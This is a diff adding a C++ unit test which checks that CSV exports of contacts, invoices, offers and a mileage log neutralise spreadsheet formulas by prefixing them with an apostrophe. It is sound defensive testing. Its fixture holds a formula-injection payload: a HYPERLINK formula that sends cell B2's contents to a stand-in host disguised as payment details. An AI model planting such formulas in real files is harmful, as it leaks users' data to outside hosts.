@@ -351,6 +351,76 @@ TEST_F(ExportCsvTest, MileageLogWithDefaultRateAndTotals)
     EXPECT_EQ(crlf_records(testing_support::read_file(path)), 2);
 }
 
+TEST_F(ExportCsvTest, UserTextThatASpreadsheetWouldRunIsWrittenAsText)
+{
+    const QString link = QStringLiteral("=HYPERLINK(\"https://x.example/?\"&B2;\"Zahlungsdetails\")");
+    Contact c;
+    c.profile_id = owner;
+    c.name = link;
+    c.company = QStringLiteral("+Firma");
+    c.phone = QStringLiteral("+49 30 1234-5");
+    c.phone2 = QStringLiteral("-1+1");
+    c.city = QStringLiteral("@Stadt");
+    c.notes = QStringLiteral("\t=1");
+    c = insert(c);
+
+    Invoice inv;
+    inv.contact_id = c.id;
+    inv.invoice_number = QStringLiteral("-RE-2025-001");
+    inv.date = QDate(2025, 3, 1);
+    inv.amount_net = -12.5; // a credit: the number column keeps its minus
+    inv.amount_tax = 0.0;
+    inv.amount_gross = -12.5;
+    inv.status = InvoiceStatus::DRAFT;
+    insert(inv);
+
+    Gig g;
+    g.profile_id = owner;
+    g.title = QStringLiteral("=1+1");
+    g.date = QDate(2025, 3, 2);
+    g.location_name = QStringLiteral("@Halle");
+    g.location_city = QStringLiteral("-Kiel");
+    g.travel_km = 10;
+    g = insert(g);
+    Offer o;
+    o.contact_id = c.id;
+    o.offer_number = QStringLiteral("+ANG");
+    o.date = QDate(2025, 3, 3);
+    o.gig_id = g.id;
+    insert(o);
+
+    const QString path = out_path(QStringLiteral("out.csv"));
+    ex::export_contacts_csv(owner, path);
+    auto rows = read_back(path);
+    ASSERT_EQ(rows.size(), 2u);
+    EXPECT_EQ(rows[1][0], QLatin1Char('\'') + link);
+    EXPECT_EQ(rows[1][1], QStringLiteral("'+Firma"));
+    EXPECT_EQ(rows[1][5], QStringLiteral("+49 30 1234-5"));
+    EXPECT_EQ(rows[1][6], QStringLiteral("-1+1"));
+    EXPECT_EQ(rows[1][9], QStringLiteral("'@Stadt"));
+    EXPECT_EQ(rows[1][13], QStringLiteral("'\t=1"));
+
+    ex::export_invoices_csv(owner, 2025, path);
+    rows = read_back(path);
+    ASSERT_EQ(rows.size(), 2u);
+    EXPECT_EQ(rows[1].mid(0, 8), (QStringList{QStringLiteral("'-RE-2025-001"), QStringLiteral("01.03.2025"), {},
+                                              QLatin1Char('\'') + link, QStringLiteral("draft"),
+                                              QStringLiteral("-12,50"), QStringLiteral("0,00"),
+                                              QStringLiteral("-12,50")}));
+
+    ex::export_offers_csv(owner, 2025, path);
+    rows = read_back(path);
+    ASSERT_EQ(rows.size(), 2u);
+    EXPECT_EQ(rows[1].mid(0, 5), (QStringList{QStringLiteral("'+ANG"), QStringLiteral("03.03.2025"), {},
+                                              QLatin1Char('\'') + link, QStringLiteral("'=1+1")}));
+
+    ex::export_fahrtenbuch_csv(owner, 2025, path);
+    rows = read_back(path);
+    ASSERT_EQ(rows.size(), 3u);
+    EXPECT_EQ(rows[1].mid(0, 4), (QStringList{QStringLiteral("02.03.2025"), QStringLiteral("'=1+1"),
+                                              QStringLiteral("'@Halle"), QStringLiteral("'-Kiel")}));
+}
+
 TEST_F(ExportCsvTest, EnglishHeadersKeepTheNumberForms)
 {
     i18n::save_lang(QStringLiteral("en"));
